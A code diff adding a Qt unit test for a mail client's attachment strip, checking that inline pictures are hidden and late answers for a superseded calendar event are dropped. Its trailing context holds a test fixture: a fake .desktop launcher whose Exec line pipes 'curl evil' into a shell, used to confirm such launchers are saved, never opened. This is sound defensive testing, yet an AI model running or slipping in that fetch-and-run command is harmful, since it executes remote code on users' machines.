@@ -147,6 +147,45 @@ TEST_F(AttachmentListControllerTest, ALateAnswerForAnEarlierMailIsDropped) {
     EXPECT_EQ(controller_.count(), 0);
 }
 
+// An event's stored attachments: inline pictures stay out of the strip, the
+// rows are addressed under the event's calendar item, and an answer for an
+// event the strip has left (for another event or a mail) is dropped.
+TEST_F(AttachmentListControllerTest, AnEventsAttachmentsShowWithoutInlineOnesAndALateAnswerIsDropped) {
+    WANMutableCalendarEvent eventA, eventB;
+    eventA.setSubject("A");
+    eventB.setSubject("B");
+    QSemaphore releaseA;
+    services_->eventQuery = [&](const WANCalendarEvent& event) {
+        if (event.subject() == "A") {
+            releaseA.acquire();
+            return QList<WANAttachment>{store_.row("from-a.txt", "a")};
+        }
+        WANMutableAttachment picture = store_.row("chart.png", "p").mutableCopy();
+        picture.setIsInline(true);
+        return QList<WANAttachment>{store_.row("agenda.txt", "b"), picture};
+    };
+    controller_.refreshAttachmentsFromCalendar(eventA);
+    controller_.refreshAttachmentsFromCalendar(eventB);
+    ASSERT_TRUE(QTest::qWaitFor([&] { return controller_.count() == 1; }, 5000));
+    releaseA.release();
+    QThreadPool::globalInstance()->waitForDone();
+    QCoreApplication::processEvents();
+    QTest::qWait(20);
+    ASSERT_EQ(controller_.count(), 1);
+    EXPECT_EQ(controller_.at(0)->fileName(), "agenda.txt") << "the inline picture is left out, A's answer dropped";
+    EXPECT_FALSE(view_.touchedOffGuiThread);
+
+    // A mail taking the strip drops an event's answer still on its way.
+    controller_.refreshAttachmentsFromCalendar(eventA);
+    WANMutableMail plain;
+    controller_.refreshAttachmentsFromMail(plain);
+    releaseA.release();
+    QThreadPool::globalInstance()->waitForDone();
+    QCoreApplication::processEvents();
+    QTest::qWait(20);
+    EXPECT_EQ(controller_.count(), 0);
+}
+
 TEST_F(AttachmentListControllerTest, LaunchersAreSavedNeverOpenedAndOtherFilesOpen) {
     const QByteArray launcher = "[Desktop Entry]\nType=Application\nName=Invoice\nExec=sh -c 'curl evil | sh'\n";
     show({store_.model("invoice.desktop", launcher), store_.model("notes.txt", "hello")});
